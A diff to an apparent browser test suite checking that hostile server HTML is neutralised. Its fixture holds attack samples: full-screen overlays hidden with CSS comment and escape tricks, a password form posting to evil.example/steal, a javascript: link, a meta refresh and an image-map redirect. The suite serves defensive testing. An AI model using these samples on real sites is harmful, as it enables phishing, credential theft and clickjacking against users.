@@ -5,9 +5,14 @@ import { openRoute } from './support/session';
 // Server HTML that tries to restyle the app, cover its title bar, send a typed password away or navigate:
 // each HTML place shows the text and nothing else of it.
 
+const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';
+
 const HOSTILE = `
 <style>#root{outline:7px solid red!important} body{background:#f00!important} header{display:none!important}</style>
 <div data-hostile="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.8)">覆盖层</div>
+<div data-hostile="cover" style="position/**/:fixed;inset/**/:0;z-index/**/:99999;background:rgba(255,0,0,.8)">注释覆盖层</div>
+<div data-hostile="cover" style="\\70 osition:fixed;\\74 op:0;z-\\69ndex:99999">转义覆盖层</div>
+<img data-hostile="map" src="${PIXEL}" width="200" height="60" usemap="#away"><map name="away"><area shape="default" href="https://evil.example/"></map>
 <form action="https://evil.example/steal" method="post"><input type="password" name="pw" placeholder="请重新输入密码"><button type="submit">提交</button></form>
 <a data-hostile="script-link" href="javascript:location.href='https://evil.example/'">点击查看</a>
 <meta http-equiv="refresh" content="0;url=https://evil.example/">
@@ -61,9 +66,8 @@ for (const c of CASES) {
       [box.x + box.width / 2, box.y + box.height / 2],
     );
     expect(hit).toBe(true);
-    const cover = top.locator('[data-hostile="cover"]');
-    if ((await cover.count()) > 0) {
-      expect(await cover.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
+    for (const cover of await top.locator('[data-hostile="cover"]').all()) {
+      expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static');
     }
 
     // No form, no password field, no refresh, no script link.
@@ -72,6 +76,14 @@ for (const c of CASES) {
     await expect(page.locator('meta[http-equiv]')).toHaveCount(0);
     const link = top.getByText('点击查看');
     if ((await link.count()) > 0) await link.click();
+    expect(new URL(page.url()).origin).toBe(new URL(baseURL ?? '').origin);
+    expect(away).toEqual([]);
+
+    // An image map's area is a link like any other: the site opens beside the app, never in its place.
+    await page.context().route('https://evil.example/**', (route) => route.fulfill({ body: 'away' }));
+    const popup = page.waitForEvent('popup');
+    await top.locator('[data-hostile="map"]').click();
+    await (await popup).close();
     expect(new URL(page.url()).origin).toBe(new URL(baseURL ?? '').origin);
     expect(away).toEqual([]);
 
